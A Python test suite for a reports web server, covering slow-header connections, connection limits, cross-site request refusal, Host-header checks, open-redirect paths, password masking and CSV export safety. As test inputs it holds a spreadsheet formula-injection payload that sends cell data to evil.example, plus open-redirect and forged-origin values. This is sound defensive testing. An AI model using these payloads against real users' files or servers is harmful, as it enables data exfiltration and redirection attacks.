"""``reports web`` as a process, as clients reach it: connections that never finish
their headers, more connections than it serves, a busy port, requests from other
sites, every loopback address, tokens with signs in them, a database that restarted or
keeps a report waiting, and passwords that must not show."""

from __future__ import annotations

import contextlib
import csv
import html
import http.client
import io
import socket
import subprocess
import sys
import time
from urllib.parse import urlsplit

import httpx
import pytest
from sqlalchemy.engine import make_url

PARTIAL_REQUEST = b"GET /static/web.css HTTP/1.1\r\nHost: 127.0.0.1\r\n"


def _partial_connection(base: str, sent: bytes = PARTIAL_REQUEST) -> socket.socket:
    parts = urlsplit(base)
    sock = socket.create_connection((parts.hostname, parts.port))
    sock.sendall(sent)
    return sock


def _served(base: str, path: str = "/static/web.css", tries: int = 100) -> int:
    """The status of ``path`` once the server has seen closed connections go (it learns
    of a close a moment after the client made it)."""
    for _ in range(tries):
        with contextlib.suppress(httpx.TransportError):
            status = httpx.get(base + path, timeout=30).status_code
            if status != 503:
                return status
        time.sleep(0.1)
    return 503


def _closed_by_server(sock: socket.socket, within: float) -> bytes | None:
    """What the server sent before it closed ``sock``, or None if it kept it open."""
    sock.settimeout(within)
    received = b""
    try:
        while chunk := sock.recv(4096):
            received += chunk
    except TimeoutError:
        return None
    except ConnectionResetError:
        pass
    return received


def test_connection_without_complete_headers_is_closed(web_server):
    base, _, _ = web_server("--header-timeout", "1")
    partial = [_partial_connection(base) for _ in range(5)]
    try:
        # Generous: the deadline is one second; without one they stay open for good.
        assert [_closed_by_server(sock, 30) for sock in partial] == [b""] * 5
    finally:
        for sock in partial:
            sock.close()
    assert httpx.get(f"{base}/static/web.css", timeout=30).status_code == 200


def _lock_waiters(db) -> int:
    with db.engine.connect() as connection:
        query = "SELECT count(*) FROM pg_stat_activity WHERE wait_event_type = 'Lock'"
        return connection.exec_driver_sql(query).scalar()


def test_connections_beyond_the_bound(web_server, db):
    base, _, _ = web_server("--max-connections", "3", "--header-timeout", "120")
    # Three half-sent requests: a complete one takes the place of the oldest.
    partial = [_partial_connection(base) for _ in range(3)]
    try:
        assert _served(base) == 200
        assert _closed_by_server(partial[0], 30) == b""
    finally:
        for sock in partial:
            sock.close()
    # Three requests running (their report waits on a lock): the next is answered 503.
    page = b"GET /report/approval HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n"
    with db.engine.connect() as blocker:
        blocker.exec_driver_sql("LOCK TABLE augmented_data.order_cycles IN ACCESS EXCLUSIVE MODE")
        running = []
        try:
            running = [_partial_connection(base, page) for _ in range(3)]
            for _ in range(600):
                if _lock_waiters(db) >= 3:
                    break
                time.sleep(0.1)
            refused = _closed_by_server(_partial_connection(base, b""), 30)
            # A client that sent its request at once, as browsers do, reads the 503 too.
            asked = _partial_connection(base, page)
            asked.settimeout(30)
            try:
                answer = b""
                while chunk := asked.recv(4096):
                    answer += chunk
                ended = "closed"
            except ConnectionResetError:
                ended = "reset"
            finally:
                asked.close()
        finally:
            blocker.rollback()
            for sock in running:
                sock.close()
    assert refused is not None and refused.startswith(b"HTTP/1.1 503 ")
    assert b"retry-after: 1\r\n" in refused
    assert (answer, ended) == (refused, "closed")
    assert _served(base) == 200


def test_busy_port_ends_with_one_line(db):
    with socket.socket() as taken:
        taken.bind(("127.0.0.1", 0))
        taken.listen()
        port = taken.getsockname()[1]
        argv = [sys.executable, "-m", "reports", "web", "--db", db.url, "--port", str(port)]
        result = subprocess.run(argv, capture_output=True, text=True, timeout=120)
    assert (result.returncode, result.stdout) == (1, "")
    assert result.stderr == (
        f"reports web: error: cannot listen on 127.0.0.1:{port}: Address already in use\n"
    )


CROSS_SITE = [
    {"Sec-Fetch-Site": "cross-site"}, {"Sec-Fetch-Site": "same-site"},
    {"Origin": "http://evil.example"}, {"Origin": "null"},
    {"Sec-Fetch-Site": "cross-site", "Origin": "{base}"},
]  # fmt: skip
OWN_SITE = [{"Sec-Fetch-Site": "same-origin"}, {"Sec-Fetch-Site": "none"}, {"Origin": "{base}"}]


@pytest.mark.parametrize("token", [None, "s3cret"])
def test_requests_from_other_sites_are_refused(web_server, token):
    base, _, _ = web_server(*(["--token", token] if token else []))
    # A browser sends the token's cookie along with a request another site makes.
    cookie = {"Cookie": f"reports_token={token}"} if token else {}
    for path in ("/report/inactive", "/static/web.css", "/"):
        for headers, status in [(h, 403) for h in CROSS_SITE] + [(h, 200) for h in OWN_SITE]:
            sent = {k: v.format(base=base) for k, v in headers.items()} | cookie
            response = httpx.get(base + path, headers=sent, timeout=60)
            assert response.status_code == status, (path, sent, response.text[:200])


def _ipv6_loopback() -> bool:
    with contextlib.suppress(OSError), socket.socket(socket.AF_INET6) as sock:
        sock.bind(("::1", 0))
        return True
    return False


@pytest.mark.parametrize("host", ["::1", "127.0.0.2", "localhost"])
def test_every_loopback_address_is_served_without_a_token(web_server, host):
    if host == "::1" and not _ipv6_loopback():
        pytest.skip("no IPv6 loopback here")
    base, printed, _ = web_server(host=host)
    assert printed == f"{base}/"
    assert httpx.get(f"{base}/static/web.css", timeout=30).status_code == 200
    hostile = {"Host": "reports.attacker.example"}
    assert httpx.get(f"{base}/static/web.css", headers=hostile, timeout=30).status_code == 400


@pytest.mark.parametrize("token", ["a&b+c#d", 'q;w,e"r\\t=', "%41%2B"])
def test_token_with_signs_works_from_the_printed_address(web_server, token):
    base, printed, _ = web_server("--token", token)
    with httpx.Client(timeout=60) as client:
        first = client.get(printed)
        assert (first.status_code, first.headers["location"]) == (303, "/")
        assert client.get(f"{base}/static/web.css").status_code == 200  # by the cookie
    bearer = {"Authorization": f"Bearer {token}"}
    assert httpx.get(f"{base}/static/web.css", headers=bearer, timeout=30).status_code == 200
    assert httpx.get(f"{base}/static/web.css", timeout=30).status_code == 401


@pytest.mark.parametrize("path", ["//evil.example/", "/\\evil.example/", "///evil.example/x"])
def test_token_redirect_stays_on_this_server(web_server, path):
    base, _, _ = web_server("--token", "s3cret")
    parts = urlsplit(base)
    connection = http.client.HTTPConnection(parts.hostname, parts.port, timeout=30)
    try:
        connection.request("GET", f"{path}?token=s3cret")  # sent as it is written
        response = connection.getresponse()
        location = response.getheader("location")
    finally:
        connection.close()
    assert response.status == 303
    assert location.startswith("/") and location[1:2] not in ("/", "\\")
    assert urlsplit(location).netloc == ""


def _report_backends_ended(db, application: str) -> int:
    with db.engine.connect() as connection:
        query = (
            "SELECT count(pg_terminate_backend(pid)) FROM pg_stat_activity "
            "WHERE application_name = %s"
        )
        return connection.exec_driver_sql(query, (application,)).scalar()


def test_first_page_after_the_database_dropped_its_connections_works(web_server, db):
    # The server's connections carry a name of their own, so that only they are ended,
    # as a database restart would end them.
    base, _, _ = web_server(env={"PGAPPNAME": "reports-web-restart"})
    assert httpx.get(f"{base}/report/inactive", timeout=120).status_code == 200
    assert _report_backends_ended(db, "reports-web-restart") > 0
    response = httpx.get(f"{base}/report/inactive", timeout=120)
    assert response.status_code == 200, response.text[-300:]


def test_statement_timeout_ends_a_page_that_waits(web_server, db):
    base, _, _ = web_server("--statement-timeout", "0.5")
    with db.engine.connect() as blocker:
        blocker.exec_driver_sql("LOCK TABLE augmented_data.order_cycles IN ACCESS EXCLUSIVE MODE")
        try:
            response = httpx.get(f"{base}/report/approval", timeout=120)
        finally:
            blocker.rollback()
    assert response.status_code == 502
    assert "canceling statement due to statement timeout" in response.text


def test_password_shown_nowhere(web_server, db):
    url = make_url(db.url)
    given = (
        f"postgresql://postgres:p@ss@SECRET@/{url.database}"
        f"?host={url.query['host']}&port={url.query['port']}"
    )
    # The test cluster trusts every password: the server starts only when the whole
    # password went to the server, none of it taken for a host.
    base, _, log = web_server("--db", given)
    pages = [httpx.get(f"{base}{path}", timeout=120) for path in ("/", "/report/bin?period=x")]
    assert [page.status_code for page in pages] == [200, 400]
    assert "postgresql://postgres:***@/" in pages[0].text
    assert not any("SECRET" in page.text for page in pages)
    assert "SECRET" not in log.read_text()


HOSTILE_AFFID = '=HYPERLINK("http://evil.example/?"&A1,"click")'


def test_csv_download_quotes_formulas_unless_raw(client, db):
    set_first = (
        "UPDATE reporting.cpa_orders SET affid = %s "
        "WHERE order_id = (SELECT min(order_id) FROM reporting.cpa_orders)"
    )
    with db.engine.begin() as connection:
        earlier = connection.exec_driver_sql(
            "SELECT affid FROM reporting.cpa_orders ORDER BY order_id LIMIT 1"
        ).scalar()
        connection.exec_driver_sql(set_first, (HOSTILE_AFFID,))
    try:
        params = {"period": "1000", "test_cards": "on"}
        downloads = [client.get("/report/affid.csv", params={**params, **raw}).text
                     for raw in ({}, {"raw": "1"})]  # fmt: skip
    finally:
        with db.engine.begin() as connection:
            connection.exec_driver_sql(set_first, (earlier,))
    quoted, raw = (list(csv.reader(io.StringIO(text, newline=""))) for text in downloads)
    assert [HOSTILE_AFFID] == [cell for row in raw for cell in row if cell == HOSTILE_AFFID]
    assert len(quoted) == len(raw) > 2
    for quoted_cell, raw_cell in zip(sum(quoted, []), sum(raw, []), strict=True):
        number = raw_cell.lstrip("-").replace(".", "", 1).isdigit()
        formula = raw_cell.startswith(("=", "+", "-", "@", "\t", "\r")) and not number
        assert quoted_cell == ("'" + raw_cell if formula else raw_cell)


def test_values_no_query_can_take_are_the_forms_mistake(web_server, db, page_error):
    base, _, log = web_server()
    form = "/report/affid?period=1000&test_cards=on&group_by=affid"
    not_a_number = httpx.get(f"{base}{form}&f.crm=abc", timeout=120)
    assert not_a_number.status_code == 400
    assert html.unescape(page_error(not_a_number.text)) == (
        'filter crm: invalid input syntax for type integer: "abc"'
    )
    # Not run with a stand-in character, as the command refuses it too.
    not_utf8 = httpx.get(f"{base}{form}&f.affiliate=%FF%FE", timeout=120)
    assert not_utf8.status_code == 400
    assert page_error(not_utf8.text) == "filter affiliate: the value is not UTF-8 text"
    # Marks that reorder text are shown escaped, as other control characters are.
    reordering = "ab\u202ecd"
    set_first = (
        "UPDATE reporting.cpa_orders SET affid = %s "
        "WHERE order_id = (SELECT min(order_id) FROM reporting.cpa_orders)"
    )
    with db.engine.begin() as connection:
        earlier = connection.exec_driver_sql(
            "SELECT affid FROM reporting.cpa_orders ORDER BY order_id LIMIT 1"
        ).scalar()
        connection.exec_driver_sql(set_first, (reordering,))
    try:
        page = httpx.get(f"{base}{form}&rows=all", timeout=120)
    finally:
        with db.engine.begin() as connection:
            connection.exec_driver_sql(set_first, (earlier,))
    assert page.status_code == 200
    assert "\u202e" not in page.text and "ab\\u202ecd" in page.text
    assert "Traceback" not in log.read_text()
